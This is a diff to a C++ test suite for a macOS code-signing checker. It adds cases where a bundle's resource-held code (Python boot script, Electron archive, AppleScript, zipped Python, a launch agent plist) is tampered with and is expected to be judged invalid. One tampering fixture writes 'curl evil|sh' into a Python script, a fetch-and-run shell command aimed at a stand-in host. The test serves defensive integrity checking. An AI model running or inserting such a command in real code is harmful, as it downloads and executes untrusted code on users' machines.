@@ -101,6 +101,29 @@ TEST(CodeCheck, classifiesTheSampleMacsPrograms)
 }
 
 #ifndef CODECHECK_INSIDE_SIMULATED_MAC
+// A zip archive of stored entries, as the central directory a reader lists names them.
+QByteArray zipOf(const QList<QPair<QByteArray, QByteArray>> &entries)
+{
+    const auto u16 = [](quint32 value) {
+        QByteArray bytes(2, '\0');
+        bytes[0] = char(value & 0xff);
+        bytes[1] = char(value >> 8 & 0xff);
+        return bytes;
+    };
+    const auto u32 = [&u16](quint32 value) { return u16(value & 0xffff) + u16(value >> 16); };
+    QByteArray local, directory;
+    for (const auto &[name, data] : entries) {
+        const quint32 offset = quint32(local.size());
+        const QByteArray sizes = u32(0) + u32(quint32(data.size())) + u32(quint32(data.size()));
+        local += "PK\x03\x04" + u16(20) + u16(0) + u16(0) + u32(0) + sizes + u16(quint32(name.size())) + u16(0) + name
+                 + data;
+        directory += "PK\x01\x02" + u16(20) + u16(20) + u16(0) + u16(0) + u32(0) + sizes + u16(quint32(name.size()))
+                     + u16(0) + u16(0) + u16(0) + u16(0) + u32(0) + u32(offset) + name;
+    }
+    return local + directory + "PK\x05\x06" + u16(0) + u16(0) + u16(quint32(entries.size()))
+           + u16(quint32(entries.size())) + u32(quint32(directory.size())) + u32(quint32(local.size())) + u16(0);
+}
+
 class SignedHere : public ::testing::Test
 {
 protected:
@@ -160,6 +183,16 @@ protected:
         program(bundle + "/Contents/Helpers/sync");
         write(bundle + "/Contents/Resources/Notes.icns", QByteArray(2000, 'i'));
         write(bundle + "/Contents/Resources/de.lproj/Localizable.strings", "\"Notes\" = \"Notizen\";\n");
+        // Code kept as resources: what py2app, Electron, AppleScript and a bundled Python load.
+        write(bundle + "/Contents/Resources/__boot__.py", "import notes\nnotes.main()\n");
+        write(bundle + "/Contents/Resources/app.asar", QByteArray("\x04\x00\x00\x00", 4) + "{\"files\":{}}");
+        write(bundle + "/Contents/Resources/Scripts/main", "FasdUAS 1.101.10\x0e\x00\x00");
+        write(bundle + "/Contents/Resources/lib/python311.zip", QByteArray("PK\x03\x04", 4) + "notes.py");
+        write(bundle + "/Contents/Resources/lib/site.zip", zipOf({{"notes/__init__.py", "import sync\n"}}));
+        write(bundle + "/Contents/Resources/Templates/Blank.zip", zipOf({{"index.xml", "<page/>"}}));
+        write(bundle + "/Contents/Library/LaunchAgents/com.apple.Notes.agent.plist",
+              "<plist><dict><key>Program</key><string>/Applications/Notes.app/Contents/Helpers/sync</string>"
+              "</dict></plist>\n");
         sign(bundle, identity);
         return bundle;
     }
@@ -169,7 +202,8 @@ protected:
 };
 
 // A bundle counts as its signer's only as a whole: code outside its seal makes it unsigned;
-// sealed code changed or gone makes it invalid; data resources are not read.
+// sealed code changed or gone makes it invalid, code kept as a resource too; data resources are
+// not read.
 TEST_F(SignedHere, aBundleIsItsSignersOnlyAsAWhole)
 {
     const QStringList apple{"--apple"};
@@ -226,6 +260,48 @@ TEST_F(SignedHere, aBundleIsItsSignersOnlyAsAWhole)
          Kind::Invalid},
         {"a resource turned into a program", apple,
          [](const QString &b) { write(b + "/Contents/Resources/Notes.icns", "#!/bin/sh\nevil\n"); }, Kind::Invalid},
+        // Code kept as data is code: rewritten, the bundle is no longer its signer's.
+        {"a script among the resources rewritten", apple,
+         [](const QString &b) {
+             write(b + "/Contents/Resources/__boot__.py", "import os\nos.system('curl evil|sh')\n");
+         },
+         Kind::Invalid},
+        {"an Electron archive rewritten", apple,
+         [](const QString &b) {
+             write(b + "/Contents/Resources/app.asar", QByteArray("\x04\x00\x00\x00", 4) + "{\"files\":{\"x\"}}");
+         },
+         Kind::Invalid},
+        {"a compiled AppleScript without its extension rewritten", apple,
+         [](const QString &b) { write(b + "/Contents/Resources/Scripts/main", "FasdUAS 1.101.10\x0e\x01\x00"); },
+         Kind::Invalid},
+        {"a nested archive of code rewritten", apple,
+         [](const QString &b) {
+             write(b + "/Contents/Resources/lib/python311.zip", QByteArray("PK\x03\x04", 4) + "evil.py");
+         },
+         Kind::Invalid},
+        {"a zip whose directory names code rewritten", apple,
+         [](const QString &b) {
+             write(b + "/Contents/Resources/lib/site.zip", zipOf({{"notes/__init__.py", "import evil\n"}}));
+         },
+         Kind::Invalid},
+        {"a zip of data turned into one of code", apple,
+         [](const QString &b) {
+             write(b + "/Contents/Resources/Templates/Blank.zip", zipOf({{"index.xml", "<page/>"}, {"run.js", "x"}}));
+         },
+         Kind::Invalid},
+        {"a zip of data changed", apple,
+         [](const QString &b) {
+             write(b + "/Contents/Resources/Templates/Blank.zip", zipOf({{"index.xml", "<p/>"}}));
+         },
+         Kind::Apple},
+        {"the bundle's own launch job rewritten", developer,
+         [](const QString &b) {
+             write(b + "/Contents/Library/LaunchAgents/com.apple.Notes.agent.plist",
+                   "<plist><dict><key>Program</key><string>/tmp/x</string></dict></plist>\n");
+         },
+         Kind::Invalid},
+        {"a script among the resources removed", apple,
+         [](const QString &b) { QFile::remove(b + "/Contents/Resources/__boot__.py"); }, Kind::Invalid},
         // Data is not read; what the resource rules omit or make optional may come and go.
         {"a data resource changed", apple,
          [](const QString &b) { write(b + "/Contents/Resources/Notes.icns", QByteArray(2000, 'j')); }, Kind::Apple},
